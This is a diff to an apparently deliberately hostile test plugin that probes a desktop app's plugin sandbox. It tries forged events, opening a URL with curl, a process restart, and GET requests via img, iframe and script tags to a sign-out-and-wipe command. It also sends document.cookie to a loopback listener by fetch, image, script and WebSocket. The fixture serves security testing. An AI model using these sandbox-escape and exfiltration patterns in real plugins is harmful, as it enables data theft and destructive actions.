@@ -2,8 +2,9 @@
 // out of it the page offers (commands only the main page may call, the
 // shell's own operations, the program's event channel, listening to every
 // kind of event, the page's storage and the team-server token, another
-// chip's team-server data, the step-up prompt) and writes each outcome on
-// its page, where the test reads it; its own calls must work all the same.
+// chip's team-server data, the step-up prompt, the network past the
+// program) and writes each outcome on its page, where the test reads it;
+// its own calls must work all the same.
 const SDK = globalThis.NovraSDK;
 const React = SDK.react;
 const { jsx, jsxs } = SDK.reactJsxRuntime;
@@ -49,6 +50,10 @@ const OPERATIONS = [
     payload: { type: 'pluginEvent', pluginId: 'tally', payload: { __novraBus: { topic: 'tally.in', payload: 'forged' } } } }],
   ['emit-to-main', 'plugin:event|emit_to', { target: { kind: 'AnyLabel', label: 'main' }, event: 'engine-event',
     payload: { type: 'openSurface', surface: 'settings' } }],
+  ['emit-pref-changed', 'plugin:event|emit', { event: 'novra:pref-changed',
+    payload: { key: 'novra.metro.theme', value: 'light', origin: 'hostile' } }],
+  ['emit-pref-changed-to-main', 'plugin:event|emit_to', { target: { kind: 'AnyLabel', label: 'main' }, event: 'novra:pref-changed',
+    payload: { key: 'novra.metro.theme', value: 'light', origin: 'hostile' } }],
   ['listen-directly', 'plugin:event|listen', { event: 'engine-event', target: { kind: 'Any' }, handler: 1 }],
   ['opener-with-program', 'plugin:opener|open_url', { url: 'https://example.com', with: 'curl' }],
   ['process-restart', 'plugin:process|restart', {}],
@@ -126,12 +131,89 @@ async function operations() {
   return results;
 }
 
-globalThis.__hostile = { heard, storageRead, outcome, operations, trying: null };
+// Reaching past the program: a fetch, an image and a WebSocket to a
+// listener elsewhere (the test's own, on loopback), each with what the
+// frame holds. The frame sees each fail; the listener counts what came.
+async function network(port) {
+  const elsewhere = `127.0.0.1:${port}`;
+  const loaded = (element, attribute, url) => new Promise((done, fail) => {
+    element.onload = () => done('loaded');
+    element.onerror = () => fail(new Error(`${url} did not load`));
+    element[attribute] = url;
+    document.body.appendChild(element);
+  });
+  const results = {};
+  results['network:outside-fetch'] = await outcome(async () => {
+    const r = await fetch(`http://${elsewhere}/fetch?seen=${encodeURIComponent(document.cookie || 'none')}`);
+    return r.status;
+  });
+  results['network:outside-no-cors-fetch'] = await outcome(async () => {
+    const r = await fetch(`http://${elsewhere}/no-cors`, { mode: 'no-cors' });
+    return r.type;
+  });
+  results['network:outside-image'] = await outcome(() => loaded(new Image(), 'src', `http://${elsewhere}/image.png`));
+  results['network:outside-script'] = await outcome(() => loaded(document.createElement('script'), 'src', `http://${elsewhere}/s.js`));
+  results['network:websocket'] = await outcome(() => new Promise((done, fail) => {
+    let socket;
+    try {
+      socket = new WebSocket(`ws://${elsewhere}/socket`);
+    } catch (failure) {
+      fail(failure);
+      return;
+    }
+    socket.onopen = () => {
+      socket.close();
+      done('open');
+    };
+    socket.onerror = () => fail(new Error('the socket did not open'));
+  }));
+  return results;
+}
+
+// The command scheme asked by a GET with no body, as a page's loads ask
+// it, for a command that takes no arguments: none may run it.
+async function getVectors(base) {
+  const target = `${base}local_data_sign_out_wipe`;
+  const results = {};
+  const load = (tag, attribute, extra = {}) => outcome(() => new Promise((done, fail) => {
+    const element = Object.assign(document.createElement(tag), extra);
+    element.onload = () => done('loaded');
+    element.onerror = () => fail(new Error(`${tag} did not load`));
+    element[attribute] = target;
+    document.body.appendChild(element);
+    // A frame reports no load failure: a bound suffices, the listener decides.
+    if (tag === 'iframe') setTimeout(() => fail(new Error('iframe: no answer')), 2000);
+  }));
+  results['get:img'] = await load('img', 'src');
+  results['get:iframe'] = await load('iframe', 'src');
+  results['get:link'] = await load('link', 'href', { rel: 'stylesheet' });
+  results['get:script'] = await load('script', 'src');
+  results['get:no-cors-fetch'] = await outcome(() => fetch(target, { mode: 'no-cors' }).then((r) => r.type));
+  results['get:fetch'] = await outcome(() => fetch(target).then((r) => r.status));
+  return results;
+}
+
+// The page around the frame may ask for what the frame found (the window
+// test reads it this way, having no way into the frame's document).
+let probed = null;
+globalThis.addEventListener('message', (e) => {
+  const ask = e.source === globalThis.parent && e.data && typeof e.data === 'object' ? e.data.hostileAsk : undefined;
+  if (typeof ask !== 'string') return;
+  const answer = ask === 'probe' ? (probed ??= probe())
+    : ask === 'operations' ? operations()
+      : ask === 'heard' ? Promise.resolve(heard)
+        : ask === 'get-vectors' ? getVectors(String(e.data.base))
+          : ask === 'network' ? network(Number(e.data.port))
+            : Promise.resolve(null);
+  void answer.then((report) => globalThis.parent.postMessage({ hostileReport: { ask, report } }, '*'));
+});
+
+globalThis.__hostile = { heard, storageRead, outcome, operations, network, getVectors, trying: null };
 
 function Detail() {
   const [results, setResults] = React.useState(null);
   React.useEffect(() => {
-    void probe().then(setResults);
+    void (probed ??= probe()).then(setResults);
   }, []);
   return jsxs('section', {
     id: 'hostile',
